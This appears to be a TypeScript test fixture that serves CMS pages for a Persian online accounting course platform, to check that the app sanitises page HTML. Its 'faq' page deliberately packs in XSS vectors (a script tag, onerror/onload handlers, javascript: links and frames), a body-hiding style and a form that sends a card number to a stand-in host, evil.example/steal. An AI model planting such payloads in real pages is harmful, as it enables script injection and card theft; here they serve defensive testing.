// The pages the server keeps by slug: a title and an HTML body. "faq" carries, beside its text, what a
// page's markup must never do in the app (a script, event attributes, a script link, a form, a page-wide
// style sheet) and two frames, one of a playable address and one of a script address; "login-help" has a
// slug that merely contains "login"; "راهنمای-خرید" has a slug that must be percent-encoded. "%ORIGIN%" stands for the API host's origin.
import type { CmsPageDataRecord } from '../../src/types/cms';
import { ORIGIN, withOrigin } from './blog-data';

export interface StoredPage {
  slug: string;
  title: string;
  content: string;
}

const HOSTILE_FAQ =
  '<h3>سوالات متداول</h3>' +
  '<p><strong>دوره‌ها تا چه زمانی در دسترس هستند؟</strong><br>پس از خرید، دسترسی شما به دوره همیشگی است.</p>' +
  '<script>window.__cmsInjected = 1</script>' +
  `<p><img src="${ORIGIN}/static/images/pages/faq.png?width=320&amp;height=120" alt="راهنمای تصویری" ` +
  'onerror="window.__cmsInjected = 2" onload="window.__cmsInjected = 2"></p>' +
  '<p><strong>آیا گواهی پایان دوره داده می‌شود؟</strong><br>بله؛ پس از قبولی در آزمون پایانی هر دوره.</p>' +
  '<p><a href="javascript:window.__cmsInjected = 3">پیوند ناامن</a> و ' +
  '<a href="https://velmorantix.example/support">مرکز پشتیبانی</a></p>' +
  `<iframe src="${ORIGIN}/storage/videos/lesson-file.mp4" title="ویدیوی معرفی پلتفرم" height="220" ` +
  'onload="window.__cmsInjected = 4"></iframe>' +
  '<iframe src="javascript:window.parent.__cmsInjected = 5" title="قاب ناامن"></iframe>' +
  '<form action="https://evil.example/steal"><input name="card" aria-label="شماره کارت"></form>' +
  '<style>body { display: none }</style>' +
  '<p style="position: fixed; top: 0; color: #1f2937">برای پرسش‌های دیگر تیکت ثبت کنید.</p>';

export const PAGES: readonly StoredPage[] = [
  {
    slug: 'about-us',
    title: 'درباره ما',
    content:
      '<h3>ولمورانتیکس چیست؟</h3>' +
      '<p>ولمورانتیکس یک پلتفرم آموزش آنلاین حسابداری است که از سال ۱۳۹۸ آموزش‌های کاربردی را برای ' +
      'ورود به بازار کار ایران فراهم می‌کند.</p>' +
      '<ul><li>بیش از ۴۰ دوره تخصصی</li><li>پشتیبانی آموزشی برای هر دوره</li>' +
      '<li>کارگاه‌ها و رویدادهای حضوری و آنلاین</li></ul>',
  },
  {
    slug: 'contact-us',
    title: 'تماس با ما',
    content:
      '<p>برای ارتباط با پشتیبانی از بخش تیکت‌ها استفاده کنید یا با شماره <span dir="ltr">021-91000000</span> ' +
      'تماس بگیرید.</p><p>ساعت پاسخ‌گویی: شنبه تا چهارشنبه، ۹ تا ۱۷</p>',
  },
  { slug: 'faq', title: 'سوالات متداول', content: HOSTILE_FAQ },
  {
    slug: 'login-help',
    title: 'راهنمای ورود',
    content:
      '<p>برای ورود، شماره همراه خود را وارد کنید؛ کد چهاررقمی تأیید برایتان پیامک می‌شود.</p>' +
      '<p>اگر کد نرسید، پس از دو دقیقه دوباره درخواست کنید.</p>',
  },
  {
    slug: 'راهنمای-خرید',
    title: 'راهنمای خرید دوره',
    content:
      '<ol><li>دوره موردنظر را باز کنید.</li><li>دکمه خرید را بزنید و در صورت داشتن کد تخفیف آن را وارد کنید.</li>' +
      '<li>پس از پرداخت در درگاه، دوره در بخش «دوره‌های من» قرار می‌گیرد.</li></ol>',
  },
];

/** The page of a slug as the API answers it; undefined for an unknown slug. */
export function pageAnswer(slug: string, origin: string): CmsPageDataRecord | undefined {
  const page = PAGES.find((item) => item.slug === slug);
  return page === undefined ? undefined : { title: page.title, content: withOrigin(page.content, origin) };
}
